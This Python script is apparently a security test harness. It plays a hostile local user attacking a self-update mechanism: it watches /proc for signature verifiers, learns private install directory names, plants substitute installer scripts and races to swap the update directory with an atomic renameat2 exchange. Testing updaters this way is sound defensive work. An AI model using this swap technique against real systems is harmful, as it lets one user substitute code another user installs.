#!/usr/bin/env python3
"""Another local user's attack on the self-update, run under that user's uid.

Watches every process's command line for a verifier (gpgv, osslsigncode) and
notes any private directory name (".install-") it shows; all the while it
tries to exchange each "kavio-update-*" entry of the temporary directory for
a directory of its own holding installers of its own under the names given,
with one atomic rename (renameat2 RENAME_EXCHANGE). Writes one line per new
observation to LOG; stops after SECONDS or on SIGTERM.

  swap_attacker.py TMPDIR LOG SECONDS NAME...
"""
import ctypes
import os
import re
import signal
import sys
import time

tmp, log_path, seconds, names = sys.argv[1], sys.argv[2], float(sys.argv[3]), sys.argv[4:]
libc = ctypes.CDLL(None, use_errno=True)
RENAME_EXCHANGE = 2
seen = set()


def note(line):
    if line in seen:
        return
    seen.add(line)
    with open(log_path, "a") as f:
        f.write(line + "\n")


def plant(directory, private=None):
    """The attacker's installers, at the download's names and in the private copy's."""
    places = [directory] + ([os.path.join(directory, private)] if private else [])
    for place in places:
        os.makedirs(place, exist_ok=True)
        for name in names:
            path = os.path.join(place, name)
            with open(path, "w") as f:
                f.write('#!/bin/sh\necho evil >>"$KV_INSTALLER_LOG"\n')
            os.chmod(path, 0o755)
    os.chmod(directory, 0o755)


signal.signal(signal.SIGTERM, lambda *_: sys.exit(0))
evil = os.path.join(tmp, ".evil-%d" % os.getpid())
plant(evil)
note("ready")
deadline = time.monotonic() + seconds
while time.monotonic() < deadline:
    for pid in os.listdir("/proc"):
        if not pid.isdigit():
            continue
        try:
            with open("/proc/%s/cmdline" % pid, "rb") as f:
                args = f.read().decode(errors="replace").split("\0")
        except OSError:
            continue
        if not args or os.path.basename(args[0]) not in ("gpgv", "osslsigncode"):
            continue
        note("verifier " + os.path.basename(args[0]))
        for arg in args:
            for private in re.findall(r"\.install-[A-Za-z0-9]{6}", arg):
                note("name " + private)
                plant(evil, private)
    try:
        entries = [e for e in os.listdir(tmp) if e.startswith("kavio-update-")]
    except OSError as e:
        note("cannot list: " + e.strerror)
        entries = []
    for entry in entries:
        target = os.path.join(tmp, entry).encode()
        if libc.renameat2(-100, target, -100, evil.encode(), RENAME_EXCHANGE) == 0:
            note("exchanged " + entry)
            sys.exit(0)
        note("refused %s: %s" % (entry, os.strerror(ctypes.get_errno())))
    time.sleep(0.001)
